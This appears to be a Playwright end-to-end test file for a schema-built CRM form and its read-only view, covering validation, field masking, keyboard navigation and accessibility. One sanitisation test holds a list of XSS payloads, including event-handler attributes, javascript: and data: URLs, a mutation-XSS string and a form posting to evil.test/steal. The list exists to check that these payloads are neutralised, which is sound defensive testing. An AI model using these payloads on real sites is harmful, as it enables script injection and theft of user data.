/*
 * Drives a form built from a schema, and its read-only display, inside a harness page in a real
 * browser. Functions written here are sent to that page as source text, run against its harness
 * object, and return plain data to compare. The usual path is to open a page, load a setup, pass
 * the form's delayed initialisation by moving the page's clock, and then read or edit. The browser
 * and the data of crm are shared by all tests, so each group resets that data before it opens its
 * page.
 */
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { allFieldTypesFormFixture, allFieldTypesRecordFixture } from '../fake-crm/data/fixtures/dynamicForms'
import { UPLOAD_PATH } from '../fake-crm/families/files'
import type { FormField, FormSchema } from '../src/wire/index'
import { E2E_CRASH_REPORT_ORIGIN } from '../fake-crm/crashReports'
import { forwardHost, openPage, screenshot, type WatchedPage } from './support/browser'
import { resetStandInData, signInOnLoad } from './support/lifecycle'
import { axeViolations } from './support/axe'
import { animationsDone } from './support/app'
import { workDone } from './support/settle'
import { useScreenKit, type Viewport, VIEWPORTS } from './support/screen'

const screen = useScreenKit({ fresh: false })
const { crm, browser } = screen

const { phone: PHONE, desktop: DESKTOP } = VIEWPORTS

/**
 * What the page is asked to mount. Tests that leave out the form still get one named "Client
 * profile", so the harness has a form of its own to fall back on. The props reach the form and
 * switch modes such as viewOnly or manualUpload.
 */
interface FormSetup {
  form?: FormSchema
  record?: Record<string, unknown>
  binding?: 'initData' | 'modelValue'
  props?: Record<string, unknown>
}

/**
 * The object the page offers on its window. Its methods run in the browser, so their arguments and
 * results cross over as copies and must be plain data. In events(), the model number is the count
 * of changes reported to the parent.
 */
interface Harness {
  load(setup: FormSetup): Promise<void>
  showDisplay(setup: { form: FormSchema; data: unknown; props?: Record<string, unknown> } | undefined): Promise<void>
  formattedData(): Record<string, unknown>
  formData(): Record<string, unknown>
  validate(): Promise<boolean>
  hasError(): boolean
  events(): { model: number; dirty: boolean[] }
  model(): Record<string, unknown> | null
}

/**
 * Prepares the page before it navigates: forwarding, sign-in and clock must be in place when the
 * first script runs. It returns when the harness has marked the body as ready. The caller has to
 * close the context.
 */
async function open(options: { viewport?: Viewport; dark?: boolean } = {}): Promise<WatchedPage> {
  const watched = await openPage(browser, { crm, viewport: options.viewport ?? DESKTOP })
  await forwardHost(watched.context, E2E_CRASH_REPORT_ORIGIN, crm.origin)
  // While a listener is attached, Playwright intercepts the file chooser, so no native dialog
  // opens when a test reaches an upload control.
  watched.page.on('filechooser', () => undefined)
  await signInOnLoad(watched.page, crm, 'trader@demo.test')
  // The page's clock, so the form's limited initialisation is passed without waiting it out.
  await watched.page.clock.install()
  await watched.page.goto(`${crm.origin}/__harness/dynamicForm.html${options.dark ? '?dark=1' : ''}`)
  // The ready mark is an attribute, so it is enough that the body carries it; the default wait
  // would also demand that it be visible.
  await watched.page.waitForSelector('body[data-ready=true]', { state: 'attached' })
  return watched
}

/**
 * Runs a function on the harness object in the page. The function travels as its source text, so
 * it cannot use variables from around it: whatever it needs goes through arg, as load does with
 * its setup. A returned promise is awaited before the result comes back.
 */
const harness = <T>(page: Page, call: (h: Harness, arg: unknown) => T | Promise<T>, arg?: unknown) =>
  page.evaluate(([source, value]) => {
    // Builds the function again from its text and calls it at once. For (h) => h.formData() the
    // body reads return ((h) => h.formData())(h, arg).
    const run = new Function('h', 'arg', `return (${source})(h, arg)`) as (h: unknown, arg: unknown) => unknown
    return run((window as unknown as { dynamicFormHarness: unknown }).dynamicFormHarness, value)
  }, [call.toString(), arg] as const) as Promise<Awaited<T>>

/** The form runs its later initialisations this long after the last request of a burst. */
const INIT_DEBOUNCE_MS = 200

/** Moves the page's clock past the form's limited initialisation and waits for what it set off. */
async function pastInitialisation(page: Page): Promise<void> {
  // The timer starts after the last request of a burst, so the requests must be finished first.
  // Moving the clock earlier would pass a moment when no timer is set yet.
  await workDone(page)
  // 250 ms on the page's clock, 50 beyond the delay, without waiting for them in real time.
  await page.clock.fastForward(INIT_DEBOUNCE_MS + 50)
  // The initialisation just released may do work of its own, and reading before it is done would
  // give half-mended values.
  await workDone(page)
}

/** Loads the form and waits past the limited initialisation and the country list. */
async function load(page: Page, setup: FormSetup): Promise<void> {
  await harness(page, (h, arg) => h.load(arg as FormSetup), setup)
  // Both modes and every schema used here show a form under this name, so it serves as the sign
  // that the setup is mounted.
  await page.getByRole('form', { name: 'Client profile' }).waitFor()
  await pastInitialisation(page)
}

const record = allFieldTypesRecordFixture
/**
 * Replaces whole values and does not merge into them: a phone given as a country code alone loses
 * the stored number.
 */
const withRecord = (extra: Record<string, unknown>) => ({ ...record, ...extra })
/** The stored record with what it lacks to pass: two documents at most, a password, some experience. */
const passing = (extra: Record<string, unknown> = {}) =>
  withRecord({ id_document: (record.id_document as unknown[]).slice(0, 2), password: 'Abcdefg1', experience: ['fx'], ...extra })

const seriousViolations = (page: Page) => axeViolations(page)

// Removes the answers staged by the test before, such as the failing upload, which would otherwise
// meet the next one.
beforeEach(() => {
  crm.control.reset()
})

describe('the form with every field type, opened on a stored record', () => {
  let watched: WatchedPage
  let output: Record<string, unknown>
  // The cases of this group read without changing anything, so one page and one snapshot of the
  // output serve them all.
  beforeAll(async () => {
    resetStandInData(crm)
    watched = await open()
    await load(watched.page, { record })
    // Taken after load has passed the initialisation, because that is when the stored values have
    // been mended.
    output = await harness(watched.page, (h) => h.formattedData())
  })
  afterAll(async () => {
    // The page is undefined if opening it failed, and the optional call keeps that first error
    // from being covered by another.
    await watched?.context.close()
  })

  // Each row gives a title, the key in the output and the value it must have after mending. The
  // expected value undefined means that the field drops out.
  it.each([
    ['a text as stored', 'full_name', 'Ann Lee'],
    ['a stored 0 kept as 0', 'dependants', 0],
    ['a disabled option replaced by the default option', 'annual_income', 'lt50k'],
    ['a select value matching no option dropped', 'source_of_funds', undefined],
    ['a multiselect losing the values of disabled options', 'products', ['cfd']],
    ['a checkbox list that lost all its values left empty', 'experience', []],
    ['a phone kept in its two parts', 'phone', { number: '12345', country_code: 'cn' }],
    ['an empty phone as two empty parts', 'office_phone', { number: '', country_code: '' }],
    ['a disabled nationality replaced by the default country', 'nationality', 'gb'],
    ['a disabled country of residence replaced by the default country', 'residence', 'gb'],
    ['a location of an enabled country kept', 'address', { country: 'cn', state: 'GD', city: 'Guangzhou' }],
    [
      'documents cut to the field\'s two, each to id, name and stored reference',
      'id_document',
      [
        { id: 'd001', name: 'passport-front.png', doc: 'forms/100001/form-all-types/id_document/d001' },
        { id: 'd002', name: 'passport-back.png', doc: 'forms/100001/form-all-types/id_document/d002' },
      ],
    ],
    ['a switched-off field left out', 'legacy_code', undefined],
  ])('%s', (_case, key, expected) => {
    // For an expected undefined, toEqual(undefined) accepts a missing key as well as a key without
    // a value.
    expect(output[key]).toEqual(expected)
  })

  it('shows the mended values and marks required labels', async () => {
    const { page } = watched
    await page.getByText('Below 50,000 USD').waitFor()
    // The stored nationality is disabled and was replaced by gb, and the control shows that by
    // name.
    expect(await page.getByLabel('Nationality *').inputValue()).toBe('British')
    expect(await page.getByLabel('Dependants').inputValue()).toBe('0')
    expect(await page.getByText('Colour scans,').count()).toBe(1)
    expect(watched.errors).toEqual([])
  })
})

describe('editing, validating and submitting', () => {
  let watched: WatchedPage
  let page: Page
  // These tests change the form and the stored data, so each gets fresh data and a page of its
  // own.
  beforeEach(async () => {
    resetStandInData(crm)
    watched = await open()
    page = watched.page
  })
  afterEach(async () => {
    await watched?.context.close()
  })

  // A function, because the page is assigned before each test and does not exist yet when this
  // line runs.
  const validation = () => page.getByRole('status', { name: 'Validation' })
  const submitted = () => page.getByRole('status', { name: 'Submitted values' })

  it('refuses the policy\'s weak password and a phone number without its code, then sends once they are mended', async () => {
    await load(page, { record: passing({ password: '' }) })
    // Eight lower case letters: long enough, but without the upper case letter and the digit that
    // "Abcdefg1" has.
    await page.getByLabel('Password *').fill('abcdefgh')
    await page.getByLabel('Office phone', { exact: true }).fill('5550100')
    await page.getByRole('button', { name: 'Submit' }).click()
    // The result is awaited first. The empty submission read below proves nothing until the
    // validation has finished.
    await expect.poll(() => validation().textContent()).toBe('invalid')
    await page.getByText('Password must contain at least one lowercase character, one uppercase character, one numeric character').waitFor()
    await page.getByText('Country Code is required').waitFor()
    expect(await submitted().textContent()).toBe('')

    await page.getByLabel('Password *').fill('Abcdefg1')
    // Emptying the number mends the phone as well: a phone needs both of its parts or, if it is
    // optional, neither.
    await page.getByLabel('Office phone', { exact: true }).fill('')
    await page.getByRole('button', { name: 'Submit' }).click()
    await expect.poll(() => validation().textContent()).toBe('valid')
    // The page writes the submitted values as JSON, and this text is what the form handed over on
    // Submit.
    const sent = JSON.parse((await submitted().textContent()) ?? '{}') as Record<string, unknown>
    expect(sent).toMatchObject({ password: 'Abcdefg1', office_phone: { number: '', country_code: '' }, experience: ['fx'] })
  })

  it('a required phone in the locked keys with only its code stored: the code is locked, the number open and required', async () => {
    await load(page, { record: withRecord({ phone: { country_code: 'cn' } }), props: { disableKeys: ['phone'] } })
    const code = page.getByRole('combobox', { name: 'Country Code *' })
    // Locking follows the stored parts and not the whole field. A code is stored, so it is locked;
    // the number is missing and stays open, because otherwise a required field could never be
    // filled.
    expect(await code.isDisabled()).toBe(true)
    expect(await page.getByLabel('Mobile *').isDisabled()).toBe(false)
    await page.getByRole('button', { name: 'Submit' }).click()
    await page.getByText('Phone Number is required').waitFor()
  })

  it('offers today in the date calendar but not tomorrow', async () => {
    await load(page, { record: withRecord({ birthday: '' }) })
    await page.getByLabel('Date of birth *').focus()
    await page.keyboard.press('Enter')
    const calendar = page.locator('.q-date')
    await calendar.waitFor()
    // Taken from the clock of the test, while the page uses the clock installed in open, which
    // starts from the current time. The two agree on the day.
    const today = new Date()
    // Empty, the calendar opens on the years, then the months.
    await calendar.getByRole('button', { name: String(today.getFullYear()), exact: true }).click()
    // The month buttons carry full English names, such as "January".
    await calendar.getByRole('button', { name: today.toLocaleString('en', { month: 'long' }), exact: true }).click()
    await screenshot(page, 'dynamic-form-calendar')
    // 24 hours in milliseconds.
    const tomorrow = new Date(today.getTime() + 86_400_000)
    // Days that can be chosen are buttons; the others are plain text.
    const day = (date: Date) => calendar.getByRole('button').filter({ hasText: new RegExp(`^${date.getDate()}$`) })
    expect(await day(today).count()).toBe(1)
    // On the last day of a month tomorrow belongs to the next one, and there is no greyed day of
    // this month to look for.
    if (tomorrow.getMonth() === today.getMonth()) {
      expect(await day(tomorrow).count()).toBe(0)
      // Shown greyed out; the next month's leading days fill the last row and are not counted.
      await calendar.locator('.q-date__calendar-item--out').filter({ hasText: new RegExp(`^${tomorrow.getDate()}$`) }).waitFor()
    }
    await day(today).focus()
    await page.keyboard.press('Enter')
    // Months count from 0 in JavaScript, so one is added, and both parts are filled to two digits:
    // 5 April ends in 04-05.
    const pad = (n: number) => String(n).padStart(2, '0')
    await expect.poll(async () => (await harness(page, (h) => h.formData())).birthday).toBe(`${today.getFullYear()}-${pad(today.getMonth() + 1)}-${pad(today.getDate())}`)
  })

  it('a press on the empty date box opens its calendar on the years, then the months, then the days', async () => {
    await load(page, { record: withRecord({ birthday: '' }) })
    await page.getByLabel('Date of birth *').click()
    const calendar = page.locator('.q-date')
    await calendar.waitFor()
    await screenshot(page, 'dynamic-form-calendar-years')
    const year = calendar.getByRole('button', { name: '1990', exact: true })
    // Twenty years a page: two pages back from this decade.
    for (let page = 0; page < 3 && !(await year.isVisible()); page += 1) await calendar.getByRole('button', { name: 'Previous 20 years' }).click()
    await year.click()
    await calendar.getByRole('button', { name: 'April', exact: true }).click()
    // A 1 of the following month may stand further down in the same grid, and the first match is
    // the one in April.
    await calendar.getByRole('button').filter({ hasText: /^1$/ }).first().click()
    await expect.poll(async () => (await harness(page, (h) => h.formData())).birthday).toBe('1990-04-01')
  })

  it('a two-way binding settles after one echo', async () => {
    await load(page, { record, binding: 'modelValue' })
    // Loading and mending the stored record is not reported to the parent as a change, so the
    // count starts at zero.
    expect((await harness(page, (h) => h.events())).model).toBe(0)
    await page.getByLabel('Full name *').fill('Ann Lee-Smith')
    // The echo comes back and is taken in; a binding that did not settle would echo again.
    await pastInitialisation(page)
    await pastInitialisation(page)
    await pastInitialisation(page)
    // Three rounds gave a circling update the time to show itself. One edit makes one report, and
    // a loop would have counted further.
    expect((await harness(page, (h) => h.events())).model).toBe(1)
    // The parent and the form have to end up with the same values, not merely with a low count.
    expect(await harness(page, (h) => h.model())).toEqual(await harness(page, (h) => h.formattedData()))
  })

  it('counts a document that could not be stored as a failed validation: nothing is sent', async () => {
    // No document is stored, and the picked file is left to be stored on Submit. The failing
    // upload therefore takes place during the validation.
    await load(page, { record: passing({ id_document: [] }), props: { manualUpload: true } })
    crm.control.stage({ method: 'POST', path: UPLOAD_PATH, status: 500, type: 'unknown_error' })
    // The wait for the chooser has to start before the press that opens it.
    const [chooser] = await Promise.all([page.waitForEvent('filechooser'), page.getByRole('button', { name: 'Upload Passport or ID card' }).click()])
    // The content is no real image; the name and the type are what make the file acceptable to the
    // control.
    await chooser.setFiles({ name: 'passport.png', mimeType: 'image/png', buffer: Buffer.from('png') })
    await page.getByRole('button', { name: 'Submit' }).click()
    await expect.poll(() => validation().textContent()).toBe('invalid')
    expect(await submitted().textContent()).toBe('')
    await page.getByText('Upload failed').waitFor()
    await screenshot(page, 'dynamic-form-upload-failed')
  })

  it('is filled and submitted by keyboard alone, every control reached in order', async () => {
    // The fields handled by the keyboard are emptied first, so the values sent at the end can come
    // from nowhere but the typing.
    await load(page, { record: passing({ password: '', experience: [], gender: '', comment: '' }) })
    // What to type where, by the name of the focused control; every other control is passed by Tab.
    const typed: Record<string, () => Promise<void>> = {
      'Password *': () => page.keyboard.type('Abcdefg1'),
      Female: () => page.keyboard.press('Space'),
      Forex: () => page.keyboard.press('Space'),
      'Anything else': () => page.keyboard.type('By keyboard'),
      Submit: () => page.keyboard.press('Enter'),
    }
    // The names of the controls in the order in which Tab reached them.
    const reached: string[] = []
    // The first control of the page, reached from the document's start.
    await page.keyboard.press('Tab')
    // Ends at Submit or after 80 steps, so a trap that keeps the focus makes the test fail and not
    // hang.
    for (let step = 0; step < 80 && !reached.includes('Submit'); step++) {
      const name = await page.evaluate(() => {
        const node = document.activeElement as HTMLElement | null
        // Controls get their names in different ways. The attribute is tried first, then the label
        // that points at the element's id, then an enclosing label, and last the element's own
        // text.
        const byFor = node?.id ? document.querySelector(`label[for="${node.id}"]`)?.textContent : undefined
        return (node?.getAttribute('aria-label') ?? byFor ?? node?.closest('label')?.textContent ?? node?.textContent ?? '').trim()
      })
      reached.push(name)
      // Controls without an entry are simply passed.
      await typed[name]?.()
      // No Tab after Submit, because Enter has been pressed there and the walk is over.
      if (name !== 'Submit') await page.keyboard.press('Tab')
    }
    const order = ['Full name *', 'Expected deposit *', 'Dependants', 'E-mail *', 'Password *', 'Annual income *', 'Female', 'Forex', 'Date of birth *', 'Mobile *', 'Office phone', 'Nationality *', 'Country of residence *', 'Anything else', 'Delete passport-back.png', 'client-agreement.pdf', 'Submit']
    // A missing label gives -1, which the next check reports together with the names that were
    // reached.
    const positions = order.map((label) => reached.findIndex((name) => name.includes(label)))
    expect(positions.every((position) => position >= 0), JSON.stringify(reached)).toBe(true)
    // Sorts a copy by number and compares: positions 2, 5, 4 would become 2, 4, 5 and fail. Other
    // controls may stand between the listed ones.
    expect([...positions].sort((a, b) => a - b)).toEqual(positions)

    await expect.poll(() => validation().textContent()).toBe('valid')
    const sent = JSON.parse((await submitted().textContent()) ?? '{}') as Record<string, unknown>
    expect(sent).toMatchObject({ password: 'Abcdefg1', gender: 'f', experience: ['fx'], comment: 'By keyboard' })
    expect(watched.errors).toEqual([])
  })
})

describe('the read-only form view', () => {
  let watched: WatchedPage
  let page: Page
  beforeAll(async () => {
    resetStandInData(crm)
    // Set after the reset and before the page is opened, so the rules are there whenever the page
    // asks for them. The tests refer to this set by the name kyc_field.
    crm.data.sensitiveFields = {
      kyc_field: [
        { field: 'annual_income', hidden: 'remove' },
        { field: 'email', hidden: 'mask' },
        { field: 'phone', hidden: 'mask' },
        { field: 'id_document', hidden: 'mask' },
      ],
    }
    watched = await open()
    page = watched.page
  })
  afterAll(async () => {
    await watched?.context.close()
  })

  // Keeps the searches inside the display, since the form on the same page can carry the same
  // labels.
  const stored = () => page.getByRole('region', { name: 'Stored record' })
  /** The text of the cell that a label starts. */
  const cell = (label: string) => stored().getByText(`${label}:`, { exact: true }).locator('xpath=..')

  it('names options, phones, places and disabled countries, and never shows a password', async () => {
    await harness(page, (h, arg) => h.showDisplay(arg as never), {
      form: allFieldTypesFormFixture,
      data: withRecord({ products: ['crypto', 'fx'], address: { country: 'gb', state: 'ENG' }, password: 'Secret1!' }),
    })
    // Stored as crypto, then fx, but shown as Forex, then Crypto: the names follow the order of
    // the options and not that of the record.
    await expect.poll(() => cell('Products of interest').textContent()).toContain('Forex,Crypto')
    expect(await cell('Mobile').textContent()).toContain('+86 12345')
    // Polled because the names of country and state can arrive later than the codes.
    await expect.poll(() => cell('Address').textContent()).toContain('United Kingdom, England')
    // The display keeps a disabled country under its own name. The form, in contrast, replaces the
    // same stored value with the default country.
    expect(await cell('Nationality').textContent()).toContain('North Korean')
    expect(await cell('Country of residence').textContent()).toContain('North Korea')
    expect(await cell('Annual income').textContent()).toContain('50,000-200,000 USD')
    expect(await cell('Dependants').textContent()).toContain('0')
    // Neither the label nor the value may appear, so the password is left out as a field and not
    // just covered.
    expect(await stored().getByText('Password').count()).toBe(0)
    expect(await stored().getByText('Secret1!').count()).toBe(0)
  })

  it('a masked record: removed fields are gone, masked ones show as the server sent them', async () => {
    // The record says that it is masked, and the prop says which set of rules applies. For
    // kyc_field, annual_income is removed, while email, phone and id_document are masked.
    await harness(page, (h, arg) => h.showDisplay(arg as never), {
      form: allFieldTypesFormFixture,
      data: withRecord({ sensitive: true, email: 'a***@example.com', phone: { country_code: 'cn', number: '1****' } }),
      props: { sensitiveType: 'kyc_field' },
    })
    await expect.poll(() => cell('E-mail').textContent()).toContain('a***@example.com')
    // The cell of the e-mail has been seen by now, so a count of zero means a removed field and
    // not an empty display.
    expect(await stored().getByText('Annual income:').count()).toBe(0)
    expect(await cell('Mobile').textContent()).toContain('+86 1****')
    // A masked document is listed, but opening it is refused without a request.
    await stored().getByRole('link', { name: 'passport-front.png' }).click()
    await page.getByText('You do not have permission to view the file').waitFor()
  })

  it('the form in view mode hands the record\'s mask to each field: removed fields are not shown', async () => {
    await load(page, { record: withRecord({ sensitive: true, email: 'a***@example.com' }), props: { viewOnly: true, sensitiveType: 'kyc_field' } })
    const form = page.getByRole('form', { name: 'Client profile' })
    await form.getByText('a***@example.com').waitFor()
    expect(await form.getByText('Annual income:').count()).toBe(0)
    // Shows that the removal hits the field named in the rules and leaves the others in place.
    expect(await form.getByText('Full name:').count()).toBe(1)
    // View mode shows values as text, so no input may be left.
    expect(await form.getByRole('textbox').count()).toBe(0)
  })

  it('runs no script from a description\'s content, in the form and in the view', async () => {
    // One entry for each way in which markup could run a script or load something: event
    // attributes, script addresses, embedded documents, styles and nested markup. The last entry
    // is harmless and must survive, or a filter that drops everything would pass too.
    const corpus = [
      '<img src=x onerror="window.xssRan=true;alert(1)">',
      '<script>window.xssRan=true</script>',
      '<a href="javascript:window.xssRan=true">click</a>',
      '<a href="data:text/html,<script>parent.xssRan=true</script>">data link</a>',
      '<svg onload="window.xssRan=true"><circle r="5"/></svg>',
      '<iframe srcdoc="<script>parent.xssRan=true</script>"></iframe>',
      '<form action="https://evil.test/steal"><input name="q"><button>send</button></form>',
      '<p style="background:url(javascript:window.xssRan=true)" onmouseover="window.xssRan=true">hover</p>',
      '<details open ontoggle="window.xssRan=true">x</details>',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.xssRan=true">',
      '<b>kept bold</b> <a href="https://example.com/ok">kept link</a>',
    ]
    const dialogs: string[] = []
    // An open dialog blocks the page, so its message is noted for the check below and it is
    // dismissed at once.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    // One description field per entry, so the markup of one cannot swallow that of the next.
    const form: FormSchema = {
      fields: corpus.map((content, index): FormField => ({ key: '', type: 'description', label: { 'en-us': `Note ${index}` }, content: { 'en-us': content } })),
    }
    await load(page, { form })
    // The same content goes through both components, because each writes descriptions into the
    // page.
    await harness(page, (h, arg) => h.showDisplay(arg as never), { form, data: {} })
    await page.getByText('kept bold').first().waitFor()
    // Some entries act only when used, so the links are clicked and one text is hovered. A click
    // that cannot be carried out is passed over, and the remaining links are still tried.
    for (const link of await page.getByRole('link', { name: /click|data link|kept link/ }).all()) await link.click({ modifiers: ['Alt'] }).catch(() => undefined)
    await page.getByText('hover').first().hover()
    await workDone(page)
    expect(dialogs).toEqual([])
    // A script may run without opening a dialog, so the flag that nearly every entry sets is read
    // as well.
    expect(await page.evaluate(() => (window as { xssRan?: boolean }).xssRan)).toBeUndefined()
    // Reads the markup as it ended up in the page, after the browser has parsed it, from the form
    // and the display together.
    const markup = await page.evaluate(() =>
      Array.from(document.querySelectorAll('.dynamic-form__description, .form-display__description'), (node) => node.innerHTML).join(''))
    expect(markup).toContain('<b>kept bold</b>')
    // Looks for the elements, event attributes and address schemes themselves, so content that
    // stayed without running is found too.
    expect(markup).not.toMatch(/<(script|img|svg|iframe|form|input|details|math|style)\b|\son\w+=|javascript:|data:text/i)
    // Together with the bold text, this shows that ordinary formatting and https links get
    // through.
    expect(await page.getByRole('link', { name: 'kept link' }).first().getAttribute('href')).toBe('https://example.com/ok')
    await harness(page, (h) => h.showDisplay(undefined))
  })
})

describe('looks', () => {
  // The first two columns fill the title, and the third gives the viewport to open.
  it.each([
    ['phone', false, PHONE],
    ['phone', true, PHONE],
    ['desktop', false, DESKTOP],
    ['desktop', true, DESKTOP],
  ] as const)('the form in edit and view mode at %s width (dark %s) passes axe', async (size, dark, viewport) => {
    resetStandInData(crm)
    const watched = await open({ viewport, dark })
    const { page } = watched
    const look = `${size}-${dark ? 'dark' : 'light'}`
    await load(page, { record })
    // The stored record has no password, so Submit brings up the error messages, and their colours
    // are examined along with the fields.
    await page.getByRole('button', { name: 'Submit' }).click()
    await page.getByText('Password is required').waitFor()
    // Past the messages' fade-in, so colours are read as they end up.
    await animationsDone(page)
    expect(await seriousViolations(page)).toEqual([])
    await screenshot(page, `dynamic-form-edit-${look}`)
    // Mounts the form again on the same page in view mode, so the error list checked at the end
    // covers both modes.
    await load(page, { record, props: { viewOnly: true } })
    // The stored city is among the values shown, so its text tells that the view has been filled.
    await page.getByText('Guangzhou', { exact: false }).waitFor()
    await animationsDone(page)
    expect(await seriousViolations(page)).toEqual([])
    await screenshot(page, `dynamic-form-view-${look}`)
    expect(watched.errors).toEqual([])
    await watched.context.close()
  })
})
